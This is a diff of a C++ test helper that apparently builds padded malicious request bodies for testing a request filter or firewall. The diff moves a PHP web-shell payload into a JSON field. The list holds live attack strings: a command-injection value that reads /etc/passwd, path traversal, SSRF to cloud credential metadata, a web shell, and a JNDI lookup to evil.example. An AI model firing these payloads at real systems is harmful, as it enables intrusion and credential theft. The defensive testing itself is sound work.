@@ -109,7 +109,7 @@ std::vector<sent> attacks() {
       {"long_form_command", "application/x-www-form-urlencoded", "pad=" + pad + "&host=127.0.0.1%3Bcat+%2Fetc%2Fpasswd"},
       {"long_json_traversal", "application/json", R"({"pad":")" + pad + R"(","file":"../../../../etc/passwd"})"},
       {"long_text_ssrf", "text/plain", pad + " url=http://169.254.169.254/latest/meta-data/iam/security-credentials/"},
-      {"long_text_php", "text/plain", pad + " <?php system($_GET['c']); ?>"},
+      {"long_json_php", "application/json", R"({"pad":")" + pad + R"(","tpl":"<?php system($_GET['c']); ?>"})"},
       {"long_text_jndi", "text/plain", pad + " ${jndi:ldap://evil.example/a}"},
       {"long_text_python", "text/plain", pad + " __import__('os').system('id')"},
       // Multipart as the frameworks read it.
